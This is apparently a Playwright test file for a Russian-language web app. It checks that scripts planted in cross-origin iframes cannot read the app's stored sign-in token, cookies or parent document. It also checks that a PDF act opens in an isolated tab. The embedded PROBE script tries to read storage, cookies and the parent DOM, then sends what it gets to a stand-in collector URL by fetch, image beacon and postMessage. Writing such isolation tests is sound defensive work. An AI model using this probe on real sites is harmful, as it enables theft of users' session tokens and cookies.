// Pages from other sites inside the app's frames: a planted script tries to read the sign-in
// that the browser build keeps in the page's storage, the cookies and the app's own document,
// and to send what it got away. In every kind of frame it gets nothing, and the page still shows.
// The frames run in processes of their own, as in a person's Chrome: what a frame fetches by
// itself (the collector, the map script) is planted on the stand-in server.
import assert from 'node:assert/strict';
import { readFile } from 'node:fs/promises';
import { describe, it } from 'node:test';

import type { BrowserContext, Page, Route } from 'playwright-core';

import { pdfOf } from '../../devserver/routes/receipts';
import { SEED_IDS } from '../../devserver/seed/ids';
import { YMAPS_STAND_IN } from '../../test/ymapsStandIn';
import {
  apiGet,
  fulfillOnce,
  ORIGIN,
  PLANTED,
  server,
  signInPastOverlays,
  storeToken,
  stubMapsApi,
  until,
  useBrowser,
} from '../harness';

const COLLECTOR_PATH = `${PLANTED}collect`;
const COLLECTOR = `${ORIGIN}${COLLECTOR_PATH}`;
const CORS = { 'Access-Control-Allow-Origin': '*' };

/** What the planted script tries; every read it cannot make it writes down as refused. */
const PROBE = `(function () {
  document.documentElement.setAttribute('data-probed', '1');
  var got = {};
  function grab(name, read) {
    try { var v = read(); got[name] = v === undefined || v === null ? '' : String(v); }
    catch (e) { got[name] = 'refused'; }
  }
  grab('storage', function () { return JSON.stringify(window.localStorage); });
  grab('cookie', function () { return document.cookie; });
  grab('parent', function () { return parent.document.documentElement.outerHTML; });
  grab('parentStorage', function () { return JSON.stringify(parent.localStorage); });
  grab('top', function () { return top.location.href; });
  var out = '${COLLECTOR}?d=' + encodeURIComponent(JSON.stringify(got));
  try { fetch(out, { mode: 'no-cors' }); } catch (e) {}
  try { new Image().src = out + '&via=image'; } catch (e) {}
  try { parent.postMessage(got, '*'); top.postMessage(got, '*'); } catch (e) {}
})();`;

// The script comes first: once the heading shows, it has run, if it was let run at all.
const PLANTED_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>Страница</title>
<script>${PROBE}</script></head><body><h1 id="planted">Страница на месте</h1></body></html>`;

const REFUSED = {
  storage: 'refused',
  cookie: 'refused',
  parent: 'refused',
  parentStorage: 'refused',
  top: 'refused',
};

type Collected = () => Promise<Record<string, string>[]>;

/** Plants the collector on the server; what reached it, as the decoded reads the script sent. */
async function collect(): Promise<Collected> {
  await server.plant({ path: COLLECTOR_PATH, contentType: 'text/plain', body: '' });
  return async () =>
    (await server.planted(COLLECTOR_PATH)).map(
      (url) =>
        JSON.parse(new URL(url, ORIGIN).searchParams.get('d') ?? '{}') as Record<string, string>,
    );
}

const plant = (context: BrowserContext, pattern: string) =>
  context.route(pattern, (route: Route) =>
    fulfillOnce(route, {
      status: 200,
      contentType: 'text/html; charset=utf-8',
      headers: CORS,
      body: PLANTED_PAGE,
    }),
  );

/** The script ran in the frame, sent its reads, and read nothing of the app's. */
async function gotNothing(got: Collected, token: string) {
  await until(async () => (await got()).length === 2, 'the planted script to send what it read');
  for (const reads of await got()) assert.deepEqual(reads, REFUSED);
  assert.equal(JSON.stringify(await got()).includes(token), false);
}

const shows = (page: Page, frame: string) =>
  page.frameLocator(`[data-testid="${frame}"] iframe`).getByText('Страница на месте').waitFor();

describe('pages from elsewhere inside the app’s frames', () => {
  const b = useBrowser();

  it('the client-view page', async () => {
    const got = await collect();
    await plant(b.context, 'https://tovrik.ru/preview/**');
    const token = await signInPastOverlays(b.page);
    const { id } = await apiGet<{ id: string }>(token, '/executors/profile/me');
    await b.page.goto(`${ORIGIN}/executor/as-client?id=${id}`);
    await shows(b.page, 'as-client-page');
    await gotNothing(got, token);
  });

  it('the legal viewer', async () => {
    const got = await collect();
    await plant(b.context, 'https://tovrik.ru/legal/**');
    const token = await signInPastOverlays(b.page);
    await b.page.goto(`${ORIGIN}/legal?doc=rules`);
    await shows(b.page, 'legal-page');
    await gotNothing(got, token);
  });

  it('the consent gate’s document, after a load that failed and "Повторить"', async () => {
    const got = await collect();
    let first = true;
    await b.context.route('https://tovrik.ru/legal/**', (route: Route) => {
      if (!first) {
        return fulfillOnce(route, {
          status: 200,
          contentType: 'text/html; charset=utf-8',
          headers: CORS,
          body: PLANTED_PAGE,
        });
      }
      first = false;
      return fulfillOnce(route, { status: 503, headers: CORS, body: 'down' });
    });
    await server.fault({ path: '/banners', method: 'GET', status: 500, body: { message: 'x' } });
    const { token } = await server.token();
    await storeToken(b.page, token);
    await b.page.goto(`${ORIGIN}/`);
    const gate = b.page.getByTestId('consent-gate');
    await gate.waitFor({ timeout: 20_000 });
    await gate.locator('[data-testid^="consent-view-"]').first().click();
    // The document did not come: the gate says so as the legal screen does, with a retry.
    const failed = b.page.getByTestId('legal-document-failed');
    await failed.getByText('Нет соединения').waitFor();
    await failed.getByText('Повторить').click();
    await shows(b.page, 'legal-document-page');
    await gotNothing(got, token);
  });

  it('a copy of an order’s act, which runs no script at all', async () => {
    const got = await collect();
    const order = SEED_IDS.orders.completedCorporate;
    await server.plant({
      path: `/api/v1/orders/${order}/act`,
      contentType: 'text/html; charset=utf-8',
      body: PLANTED_PAGE,
    });
    await signInPastOverlays(b.page);
    await b.page.goto(`${ORIGIN}/task/${order}`);
    await b.page.getByTestId('act-card').click({ timeout: 20_000 });
    await shows(b.page, 'doc-viewer-page');
    // A paper's copy gets no scripts: the planted one never ran, and sent nothing.
    const copy = b.page.frameLocator('[data-testid="doc-viewer-page"] iframe');
    assert.equal(await copy.locator('html[data-probed]').count(), 0);
    assert.deepEqual(await got(), []);
  });

  it('the map picker, whose map script comes from the map provider', async () => {
    const got = await collect();
    await stubMapsApi(b.context, `${PROBE}\n${YMAPS_STAND_IN}`);
    const token = await signInPastOverlays(b.page);
    await b.page.goto(`${ORIGIN}/executor/work-area`);
    await b.page.getByTestId('map-picker').waitFor({ timeout: 20_000 });
    const frame = b.page.frameLocator('[data-testid="map-picker-web"] iframe');
    await frame.locator('#standin-circle').waitFor({ state: 'attached', timeout: 15_000 });
    await b.page.getByTestId('map-picker-loading').waitFor({ state: 'detached' });
    await gotNothing(got, token);
  });

  it('a PDF copy of an order’s act, in a tab of its own whose link moves that tab alone', async () => {
    const order = SEED_IDS.orders.completedCorporate;
    const away = `${PLANTED}away.html`;
    await server.plant({
      path: away,
      contentType: 'text/html; charset=utf-8',
      body: '<!doctype html><h1>Страница по ссылке</h1>',
    });
    const pdf = pdfWithLink(`${ORIGIN}${away}`);
    await server.plant({
      path: `/api/v1/orders/${order}/act`,
      // As servers send it: a type that is a PDF only without its parameter.
      contentType: 'application/pdf; charset=binary',
      body: pdf.toString('base64'),
      encoding: 'base64',
    });
    await signInPastOverlays(b.page);
    await b.page.goto(`${ORIGIN}/task/${order}`);
    const opened = b.context.waitForEvent('page');
    await b.page.getByTestId('act-card').click({ timeout: 20_000 });
    const tab = await opened;
    await b.page.getByText('PDF открывается в отдельной вкладке').waitFor();
    assert.equal(await tab.evaluate(() => window.opener), null);
    // Wide enough for the viewer to keep "Скачать" on its bar.
    await tab.setViewportSize({ width: 1000, height: 800 });
    const viewer = await pdfViewer(tab);

    // "Скачать" of the tab reads the app's copy again, and saves the file as it came.
    const [download] = await Promise.all([
      tab.waitForEvent('download'),
      viewer.locator('cr-icon-button#save').click(),
    ]);
    assert.deepEqual(await readFile((await download.path())!), pdf);

    // The link over the whole page moves the tab it is in, and the app stays where it was.
    await until(async () => {
      if (new URL(tab.url()).pathname === away) return true;
      await tab.mouse.click(500, 500).catch(() => undefined);
      return false;
    }, 'the link in the PDF to be followed');
    await tab.getByText('Страница по ссылке').waitFor();
    assert.equal(new URL(b.page.url()).pathname, `/task/${order}`);
    await b.page.getByTestId('doc-viewer').waitFor();
    assert.equal(b.context.pages().length, 2);
  });
});

/** A one-page PDF whose whole page is a link to the address. */
function pdfWithLink(target: string): Buffer {
  const content = 'BT /F1 24 Tf 40 760 Td (Act) Tj ET';
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R' +
      ' /Resources << /Font << /F1 5 0 R >> >> /Annots [6 0 R] >>',
    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    `<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /Border [0 0 0] /A << /S /URI /URI (${target}) >> >>`,
  ];
  return pdfOf(objects);
}

/** The browser's own PDF viewer inside a tab, once its bar is up. */
async function pdfViewer(tab: Page) {
  let viewer: ReturnType<Page['frames']>[number] | undefined;
  await until(async () => {
    viewer = tab.frames().find((f) => f.url().startsWith('chrome-extension://'));
    return !!viewer && (await viewer.locator('cr-icon-button#save').count()) > 0;
  }, 'the browser’s PDF viewer');
  return viewer!;
}
